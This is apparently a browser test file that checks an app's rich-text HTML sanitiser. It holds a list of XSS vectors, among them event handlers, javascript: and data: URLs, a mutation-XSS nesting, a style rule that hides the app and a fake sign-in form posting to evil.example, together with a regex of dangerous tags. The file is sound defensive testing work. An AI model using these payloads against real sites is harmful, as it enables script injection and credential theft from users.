/*
 * Runs the app's rich-text cleaner in a real browser against hostile and ordinary HTML. The source
 * module is bundled once into a plain script, which is then added to the opened app before each
 * test. The tests pass markup through the cleaner, put the hostile results into the document and
 * check that no script ran, while the last test checks which styles and links survive.
 */
import { expect, test } from './fixtures'
import { build } from 'vite'
import { mkdtempSync, readFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'

// The cleaner runs in the real browser: happy-dom is no safe host for a sanitiser.
let bundle = ''

// Playwright runs this once in each worker, ahead of its tests, so the build is not repeated for
// every vector.
test.beforeAll(async () => {
  const outDir = mkdtempSync(join(tmpdir(), 'richtext-'))
  // The iife format with a name makes the module a global, RichText, which the functions evaluated
  // in the page call. Leaving out the project's own configuration keeps its plugins and settings
  // from changing this small build.
  await build({
    configFile: false,
    logLevel: 'silent',
    build: {
      outDir,
      lib: {
        entry: join(process.cwd(), 'src/util/richText.ts'),
        name: 'RichText',
        formats: ['iife'],
        // A fixed file name lets the read below find the result without knowing how Vite would
        // name it.
        fileName: () => 'rt.js',
      },
      minify: false,
    },
  })
  bundle = readFileSync(join(outDir, 'rt.js'), 'utf8')
})

/**
 * Vectors that try to run script set __pwned to a number of their own, so a failure shows which
 * one got through. Those inside a frame write to parent, because the check reads the outer window.
 */
const vectors: Array<[string, string]> = [
  ['a script tag', '<p>hi</p><script>window.__pwned = 1</script>'],
  ['an image error handler', '<img src="x" onerror="window.__pwned = 2">'],
  ['an image whose style removal joins a handler', '<img src=x style="a"onerror="window.__pwned=3">'],
  ['an upper-case image tag with a handler', '<IMG SRC=x ONERROR="window.__pwned=4">'],
  ['an svg load handler', '<svg onload="window.__pwned=5"><circle r="4"/></svg>'],
  ['a details toggle handler', '<details open ontoggle="window.__pwned=6"><summary>x</summary></details>'],
  ['an iframe with a script address', '<iframe src="javascript:parent.__pwned=7"></iframe>'],
  ['an iframe document', '<iframe srcdoc="<script>parent.__pwned=8</script>"></iframe>'],
  [
    'an object with a data address',
    '<object data="data:text/html,<script>parent.__pwned=9</script>"></object>',
  ],
  [
    'nested markup that mutates when parsed',
    '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=10">',
  ],
  ['a body load handler', '<body onload="window.__pwned=11">x</body>'],
  ['a style sheet that hides the app', '<style>#app{display:none}</style>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__pwned=12">'],
  [
    'a form imitating sign-in',
    '<form action="https://evil.example/"><input name="loginpassword"><button>登录</button></form>',
  ],
]

/**
 * The id is how the test finds the link after cleaning. Browsers drop a tab inside an address, so
 * "jav&#x09;ascript:" still counts as a script address and a plain comparison of the text would
 * miss it.
 */
const links: Array<[string, string]> = [
  ['a script link', '<a id="l" href="javascript:window.__pwned=20">点我</a>'],
  ['a script link with a tab in the scheme', '<a id="l" href="jav&#x09;ascript:window.__pwned=21">点我</a>'],
  ['a data link', '<a id="l" href="data:text/html,<script>alert(1)</script>">点我</a>'],
]

test.describe('server HTML in the rich-text view', () => {
  test.beforeEach(async ({ page }) => {
    // The page is opened before the script is added, since a navigation would discard the global
    // again.
    await page.goto('/')
    await page.addScriptTag({ content: bundle })
  })

  for (const [name, html] of vectors) {
    test(`${name} executes nothing`, async ({ page }) => {
      const shown = await page.evaluate((h) => {
        const w = window as unknown as { RichText: { formatRichText(x: string): string } }
        const view = document.createElement('div')
        view.className = 'rich-text'
        // A script element set through innerHTML does not run, but event handlers such as onerror
        // do. That is why the returned markup is examined as well as the __pwned marker.
        view.innerHTML = w.RichText.formatRichText(h)
        document.body.appendChild(view)
        return view.innerHTML
      }, html)
      // Load and error events fire later than the insertion, so the marker is read only after a
      // short wait.
      await page.waitForTimeout(150)
      expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
      expect(shown).not.toMatch(
        /<script|onerror|onload|ontoggle|javascript:|<iframe|<object|<style|<form|<meta/i,
      )
      // This covers the vector that harms by style alone: its rule would hide the app without
      // running any script.
      await expect(page.locator('#app')).toBeVisible()
    })
  }

  for (const [name, html] of links) {
    test(`${name} loses its address and a tap does nothing`, async ({ page }) => {
      await page.evaluate((h) => {
        const w = window as unknown as { RichText: { formatRichText(x: string): string } }
        const view = document.createElement('div')
        view.innerHTML = w.RichText.formatRichText(h)
        document.body.prepend(view)
      }, html)
      // Null means that the attribute is gone altogether; an empty href would still be a link to
      // the current page.
      expect(await page.locator('#l').getAttribute('href')).toBeNull()
      // the page stack covers the body, so tap the link itself
      await page.locator('#l').evaluate((a: HTMLElement) => a.click())
      await page.waitForTimeout(150)
      expect(await page.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined()
    })
  }

  test('keeps the fitted picture style, text styles and web links', async ({ page }) => {
    const html = await page.evaluate(() => {
      const w = window as unknown as { RichText: { formatRichText(x: string): string } }
      return w.RichText.formatRichText(
        '<div style="width:600px;color:red;"><img src="https://a.example/p.png" width="800"><a href="https://a.example/">链接</a></div>',
      )
    })
    // The whole tag is compared, so the order of the attributes counts, and the picture's width of
    // 800 has to be gone.
    expect(html).toContain(
      '<img style="max-width:100%;height:auto;display:inline-block;margin:10rpx auto;" src="https://a.example/p.png">',
    )
    // The fixed width of 600px becomes a maximum of 100%, while the colour next to it is kept.
    expect(html).toContain('style="max-width:100%;color:red;"')
    // A web link opens in a new tab, and noopener gives the opened page no handle on the app's
    // window.
    expect(html).toContain('href="https://a.example/" target="_blank" rel="noopener noreferrer"')
  })
})
